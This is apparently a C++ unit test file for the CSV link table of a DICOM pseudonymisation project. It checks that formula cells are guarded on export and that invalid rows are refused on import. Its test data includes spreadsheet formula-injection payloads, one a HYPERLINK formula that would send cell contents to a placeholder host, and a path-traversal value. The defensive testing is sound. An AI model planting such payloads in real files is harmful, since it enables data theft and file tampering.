// The link table: cells a spreadsheet would run are guarded on export and
// come back exactly on import; values apply would refuse to write are
// refused on import, the whole table with them, naming the row.
#include "project_test_support.h"

namespace tw::test {
namespace {

constexpr const char* kHeader = "kind,tag,old,new\r\n";

class ProjectTable : public ProjectTest {
 protected:
  Result<project::TableCounts> import(const fs::path& dir, const std::string& csv) {
    return project::importTable(dir, csv, durable::realFileSystem());
  }
};

TEST_F(ProjectTable, FormulaCellsAreGuardedAndComeBackExactly) {
  // Each hostile Patient ID, its pseudonym row as exported, and its offset
  // row (the days are a number and stay as they are).
  struct Case {
    std::string id;
    std::string pseudonymRow;
    std::string offsetRow;
  };
  const Case cases[] = {
      {"=HYPERLINK(\"http://x/?\"&A1)", "pseudonym,00100020,\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\",ID-000001",
       "offset,,\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\",-30"},
      {"+1+cmd", "pseudonym,00100020,'+1+cmd,ID-000002", "offset,,'+1+cmd,-30"},
      {"-2+3", "pseudonym,00100020,'-2+3,ID-000003", "offset,,'-2+3,-30"},
      {"@SUM(A1)", "pseudonym,00100020,'@SUM(A1),ID-000004", "offset,,'@SUM(A1),-30"},
      {"\tTAB", "pseudonym,00100020,'\tTAB,ID-000005", "offset,,'\tTAB,-30"},
      {"\rCR", "pseudonym,00100020,\"'\rCR\",ID-000006", "offset,,\"'\rCR\",-30"},
      {"'quoted", "pseudonym,00100020,''quoted,ID-000007", "offset,,''quoted,-30"},
      {"plain", "pseudonym,00100020,plain,ID-000008", "offset,,plain,-30"},
  };
  // Written by hand as a user would: unguarded, each cell quoted as RFC 4180 asks.
  auto quoted = [](const std::string& s) {
    std::string q = "\"";
    for (char c : s) q += c == '"' ? std::string("\"\"") : std::string(1, c);
    return q + "\"";
  };
  std::string table = kHeader;
  int n = 0;
  for (const Case& c : cases) {
    const std::string pseudonym = "ID-00000" + std::to_string(++n);
    // A cell starting with ' loses one on import, so the hand-written
    // table doubles it as export would.
    const std::string old = c.id.starts_with('\'') ? "'" + c.id : c.id;
    table += "pseudonym,00100020," + quoted(old) + "," + pseudonym + "\r\n";
    table += "offset,," + quoted(old) + ",-30\r\n";
  }
  table += "pseudonym,00081030,-Head,=SUBJ-000001\r\n";  // a guarded new value too
  table += "counter,00100020,,8\r\n";

  const fs::path first = base / "first";
  ASSERT_TRUE(import(first, table));
  auto exported = project::exportTable(first);
  ASSERT_TRUE(exported);
  for (const Case& c : cases) {
    SCOPED_TRACE(c.id);
    EXPECT_NE(exported->find("\r\n" + c.pseudonymRow + "\r\n"), std::string::npos) << *exported;
    EXPECT_NE(exported->find("\r\n" + c.offsetRow + "\r\n"), std::string::npos) << *exported;
  }
  EXPECT_NE(exported->find("\r\npseudonym,00081030,'-Head,'=SUBJ-000001\r\n"), std::string::npos);
  EXPECT_NE(exported->find("\r\ncounter,00100020,,8\r\n"), std::string::npos);

  // Exported, imported elsewhere, exported again: the same table, and the
  // same pairs as the hand-written one gave.
  const fs::path second = base / "second";
  ASSERT_TRUE(import(second, *exported));
  auto again = project::exportTable(second);
  ASSERT_TRUE(again);
  EXPECT_EQ(*again, *exported);
  auto lookup = project::openForReading(second);
  ASSERT_TRUE(lookup && *lookup);
  for (const Case& c : cases) {
    auto pseudonym = (*lookup)->pseudonym(0x00100020, c.id);
    ASSERT_TRUE(pseudonym && pseudonym->has_value()) << c.id;
    auto offset = (*lookup)->dateOffset(c.id);
    ASSERT_TRUE(offset && offset->has_value()) << c.id;
    EXPECT_EQ(**offset, -30);
  }
  auto name = (*lookup)->pseudonym(0x00081030, "-Head");
  ASSERT_TRUE(name && name->has_value());
  EXPECT_EQ(**name, "=SUBJ-000001");
}

TEST_F(ProjectTable, ValuesApplyWouldRefuseRefuseTheWholeTableNamingTheRow) {
  constexpr const char* kValue = "对照表中有无效的值，未合并任何内容";
  constexpr const char* kFormat = "对照表格式无效";
  constexpr const char* kConflict = "对照表与项目中已有的对应关系冲突，未合并任何内容";
  struct Case {
    const char* name;
    std::string row;  // after one harmless row, so it is row 3
    ErrorCode code;
    const char* message;
  };
  const Case cases[] = {
      {"a path for a UID", "uid,,1.2.4,../../etc/evil", ErrorCode::ProjectImportValue, kValue},
      {"a UID of 65 characters", "uid,,1.2.4,2.25." + std::string(61, '1'), ErrorCode::ProjectImportValue, kValue},
      {"an empty UID component", "uid,,1.2.4,2.25..1", ErrorCode::ProjectImportValue, kValue},
      {"an old UID not UTF-8", "uid,,1.2.\xFF,2.25.4", ErrorCode::ProjectImportValue, kValue},
      {"a pseudonym too long for SH", "pseudonym,00080050,A1," + std::string(36, 'X'), ErrorCode::ProjectImportValue,
       kValue},
      {"a pseudonym with a backslash", "pseudonym,00100020,P2,ID\\1", ErrorCode::ProjectImportValue, kValue},
      {"pixel data", "pseudonym,7FE00010,P2,ID-000002", ErrorCode::ProjectImportValue, kValue},
      {"a UID tag", "pseudonym,0020000D,1.2,2.25.9", ErrorCode::ProjectImportValue, kValue},
      {"a date tag", "pseudonym,00100030,19800101,D-1", ErrorCode::ProjectImportValue, kValue},
      {"a private tag", "pseudonym,00091010,P2,ID-000002", ErrorCode::ProjectImportValue, kValue},
      {"a counter of pixel data", "counter,7FE00010,,4", ErrorCode::ProjectImportValue, kValue},
      {"an old value not UTF-8", "pseudonym,00100020,\xC3\x28,ID-000002", ErrorCode::ProjectImportValue, kValue},
      {"a new value not UTF-8", "pseudonym,00100020,P2,ID-\xE2\x82", ErrorCode::ProjectImportValue, kValue},
      {"a Patient ID not UTF-8", "offset,,P\xF8,-3", ErrorCode::ProjectImportValue, kValue},
      {"a tag in a UID row", "uid,00100010,1.2.4,2.25.4", ErrorCode::ProjectImportFormat, kFormat},
      {"days out of range", "offset,,P2,100001", ErrorCode::ProjectImportFormat, kFormat},
      {"a guarded number", "offset,,P2,'-3", ErrorCode::ProjectImportFormat, kFormat},
      {"three cells", "uid,,1.2.4", ErrorCode::ProjectImportFormat, kFormat},
      {"the same key again", "uid,,1.2.3,2.25.2", ErrorCode::ProjectImportConflict, kConflict},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const fs::path dir = base / "p";
    auto r = import(dir, std::string(kHeader) + "uid,,1.2.3,2.25.1\r\n" + c.row + "\r\n");
    EXPECT_TRUE(failsWith(r, c.code, c.message));
    if (!r) {
      EXPECT_EQ(r.error().offset, 3u);
    }
    // Refused before the project is touched, or rolled back: nothing kept.
    if (c.code != ErrorCode::ProjectImportConflict) {
      EXPECT_FALSE(fs::exists(dir));
    } else {
      auto table = project::exportTable(dir);
      ASSERT_TRUE(table);
      EXPECT_EQ(*table, kHeader);
    }
    fs::remove_all(dir);
  }
}

}  // namespace
}  // namespace tw::test
